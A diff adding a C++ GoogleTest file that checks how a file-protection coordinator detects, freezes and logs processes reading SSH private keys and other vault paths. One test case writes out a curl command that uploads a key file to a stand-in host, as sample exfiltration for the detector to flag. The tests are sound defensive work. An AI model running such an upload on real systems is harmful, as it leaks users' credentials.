@@ -1,0 +1,170 @@
+#include <gtest/gtest.h>
+
+#include "coordinator/CoordinatorHarness.h"
+
+namespace qb {
+namespace {
+
+using testing::CoordinatorHarness;
+
+ProcessInfoRecord reader(int32_t pid, std::string name = "sqlite3", std::vector<std::string> arguments = {}) {
+    ProcessInfoRecord p = testing::actor(pid, name, "/usr/bin/" + name);
+    if (!arguments.empty()) p.arguments = std::move(arguments);
+    return p;
+}
+
+class DetectionHandlerTest : public ::testing::Test {
+protected:
+    DetectionHandlerTest() : coordinator(h.make(/*autoStartMonitoring=*/true)) { h.queue->advance(1); }
+
+    bool report(const ProcessInfoRecord& actor, const std::string& relative, const std::string& layer = "VNode/libproc",
+                const std::optional<PayloadTargetMatch>& payload = std::nullopt, bool kernel = false) {
+        return h.monitor->onDetection(actor, h.home + "/" + relative, "reads", layer, kernel, payload);
+    }
+    PayloadTargetMatch payload(const std::string& relative, bool symlink = false, bool script = false) const {
+        return {h.home + "/" + relative, "~/" + relative, symlink, script};
+    }
+    const AccessEvent& newest() const { return coordinator->accessLog.get().front(); }
+
+    CoordinatorHarness h;
+    std::shared_ptr<ProtectionCoordinator> coordinator;
+};
+
+TEST_F(DetectionHandlerTest, APathInNoVaultIsAllowedAndNotLogged) {
+    EXPECT_TRUE(report(reader(600), "notes/todo.txt"));
+    EXPECT_EQ(h.queue->drain(), 0u);
+    EXPECT_TRUE(coordinator->accessLog.get().empty());
+}
+
+TEST_F(DetectionHandlerTest, TheEventReachesTheLogOnlyOnTheMainQueue) {
+    EXPECT_FALSE(report(reader(600), ".ssh/id_ed25519"));
+    EXPECT_TRUE(coordinator->accessLog.get().empty()) << "the handler never touches the coordinator's state";
+    EXPECT_EQ(h.interceptor->holds, std::vector<int32_t>{600}) << "but it has frozen the reader already";
+    h.queue->drain();
+    ASSERT_EQ(coordinator->accessLog.get().size(), 1u);
+    const AccessEvent& e = newest();
+    EXPECT_EQ(e.verdict, AccessVerdict::held);
+    EXPECT_TRUE(e.isProcessCurrentlyHeld);
+    EXPECT_EQ(e.vaultID, "shell.ssh");
+    EXPECT_EQ(e.touchedPath, h.home + "/.ssh/id_ed25519");
+    EXPECT_EQ(e.targetSummary, AccessEvent::summarizeTarget(e.vaultName, e.touchedPath));
+    EXPECT_EQ(e.detectionLayer, "VNode/libproc");
+    EXPECT_EQ(e.timestamp, h.clock->now());
+    EXPECT_EQ(coordinator->pendingHeldEvents.get().size(), 1u);
+}
+
+TEST_F(DetectionHandlerTest, ALaterReportForAFrozenProcessSendsNoSecondStop) {
+    EXPECT_FALSE(report(reader(600), ".ssh/id_ed25519"));
+    EXPECT_FALSE(report(reader(600), ".ssh/id_rsa"));
+    EXPECT_EQ(h.interceptor->holds, std::vector<int32_t>{600});
+    h.queue->drain();
+    EXPECT_EQ(coordinator->accessLog.get().size(), 1u) << "the second is a duplicate while the first is pending";
+    EXPECT_TRUE(newest().isProcessCurrentlyHeld);
+}
+
+TEST_F(DetectionHandlerTest, ACommandLineReportIgnoresItsPayload) {
+    // Judged on the command line alone, which names nothing a rule covers.
+    EXPECT_TRUE(
+        report(reader(600, "cat", {"cat", "notes"}), ".ssh/id_ed25519", "CLI Guard", payload(".ssh/id_ed25519")));
+    EXPECT_EQ(h.queue->drain(), 0u);
+    EXPECT_TRUE(h.interceptor->holds.empty());
+}
+
+TEST_F(DetectionHandlerTest, APayloadIsJudgedOnItsMatchedPathAndRaised) {
+    struct Case {
+        const char* name;
+        std::vector<std::string> arguments;
+        bool symlink;
+        bool script;
+        ThreatKind kind;
+        std::string operation;
+    };
+    const std::vector<Case> cases = {
+        {"plain", {"cat", "k"}, false, false, ThreatKind::unauthorizedVaultAccess, "reads"},
+        {"script body", {"cat", "k"}, false, true, ThreatKind::shellOrScriptSecretAccess, "scripts"},
+        {"alias wins over script", {"cat", "k"}, true, true, ThreatKind::symlinkOrAliasBypass, "scripts"},
+        {"outbound transfer wins",
+         {"curl", "-T", "k", "https://x.example/u"},
+         true,
+         true,
+         ThreatKind::heuristicDataLeak,
+         "exfiltrates"},
+    };
+    int32_t pid = 700;
+    for (const auto& c : cases) {
+        const auto actor = reader(pid++, c.arguments.front(), c.arguments);
+        // The report's own path and operation give way to the match's.
+        EXPECT_FALSE(h.monitor->onDetection(actor, "/elsewhere", "opens", "EVFILT_PROC/Exec", false,
+                                            payload(".ssh/id_ed25519", c.symlink, c.script)))
+            << c.name;
+        h.queue->drain();
+        const AccessEvent& e = newest();
+        EXPECT_EQ(e.threatKind, c.kind) << c.name;
+        EXPECT_EQ(e.operation, c.operation) << c.name;
+        EXPECT_EQ(e.touchedPath, h.home + "/.ssh/id_ed25519") << c.name;
+        EXPECT_EQ(e.verdict, AccessVerdict::held) << c.name;
+    }
+    EXPECT_NE(newest().reason.find("Active data-leak block: "), std::string::npos);
+}
+
+TEST_F(DetectionHandlerTest, AnAllowedPayloadKeepsItsDecision) {
+    coordinator->trustRules.set({testing::rule()});  // sqlite3 everywhere
+    EXPECT_TRUE(report(reader(600), "x", "EVFILT_PROC/Exec", payload(".ssh/id_ed25519", true, true)));
+    h.queue->drain();
+    EXPECT_EQ(newest().threatKind, ThreatKind::trustedRule);
+    EXPECT_EQ(newest().operation, "scripts");
+}
+
+TEST_F(DetectionHandlerTest, AMatchedRuleSpendsAUseAtOnceAndAgainWhenTakenIn) {
+    const TrustRule counted = testing::rule(2);
+    coordinator->trustRules.set({counted});
+    EXPECT_TRUE(report(reader(600), ".ssh/id_ed25519"));
+    EXPECT_EQ(coordinator->snapshotBox()->read().rules.front().remainingUses, 1);
+    EXPECT_EQ(coordinator->trustRules.get().front().remainingUses, 2);
+    h.queue->drain();
+    EXPECT_EQ(coordinator->trustRules.get().front().remainingUses, 1);
+    EXPECT_EQ(newest().threatKind, ThreatKind::trustedRule);
+
+    EXPECT_TRUE(report(reader(601), ".ssh/id_ed25519"));
+    EXPECT_TRUE(coordinator->snapshotBox()->read().rules.empty());
+    EXPECT_FALSE(report(reader(602), ".ssh/id_ed25519")) << "the last use is gone";
+    h.queue->drain();
+    EXPECT_TRUE(coordinator->trustRules.get().empty());
+}
+
+TEST_F(DetectionHandlerTest, OwnerScanRepeatsAreLoggedOncePer900Seconds) {
+    // Owners by rule are always logged; owners by identity only once per cooldown.
+    coordinator->addCustomVault("Notes", h.home + "/notes", {"sqlite3"});
+    h.queue->drain();
+    // sqlite3 at /usr/bin here is unsigned, so it is no verified owner: pretend the signature.
+    ProcessInfoRecord owner = reader(600);
+    owner.codeSignature.isSigned = owner.codeSignature.isValid = owner.codeSignature.isApplePlatformBinary = true;
+    auto ownerScan = [&](const std::string& path, const std::string& layer) {
+        EXPECT_TRUE(report(owner, path, layer));
+        return h.queue->drain();
+    };
+    EXPECT_EQ(ownerScan("notes/db.sqlite", "VNode/libproc"), 1u);
+    EXPECT_EQ(newest().threatKind, ThreatKind::ownerAccess);
+    EXPECT_EQ(ownerScan("notes/db.sqlite", "VNode/libproc"), 0u);
+    EXPECT_EQ(ownerScan("notes/store.leveldb/000003.log", "VNode/libproc"), 1u);
+    EXPECT_EQ(ownerScan("notes/store.leveldb/000005.ldb", "VNode/libproc"), 0u) << "segments share their store's key";
+    EXPECT_EQ(ownerScan("notes/db.sqlite", "UNIX Socket/libproc"), 0u);
+    EXPECT_EQ(ownerScan("notes/db.sqlite", "APFS Atime Sentinel"), 1u) << "other layers are not held back";
+    h.clock->advance(899);
+    EXPECT_EQ(ownerScan("notes/db.sqlite", "VNode/libproc"), 0u);
+    h.clock->advance(1);
+    EXPECT_EQ(ownerScan("notes/db.sqlite", "VNode/libproc"), 1u);
+}
+
+TEST_F(DetectionHandlerTest, AReleasedCoordinatorStillJudgesButTakesNothingIn) {
+    auto handler = h.monitor->onDetection;
+    std::weak_ptr<ProtectionCoordinator> weak = coordinator;
+    coordinator.reset();
+    ASSERT_TRUE(weak.expired());
+    EXPECT_FALSE(handler(reader(600), h.home + "/.ssh/id_ed25519", "reads", "VNode/libproc", false, std::nullopt));
+    EXPECT_EQ(h.interceptor->holds, std::vector<int32_t>{600});
+    EXPECT_EQ(h.queue->drain(), 1u);
+}
+
+}  // namespace
+}  // namespace qb
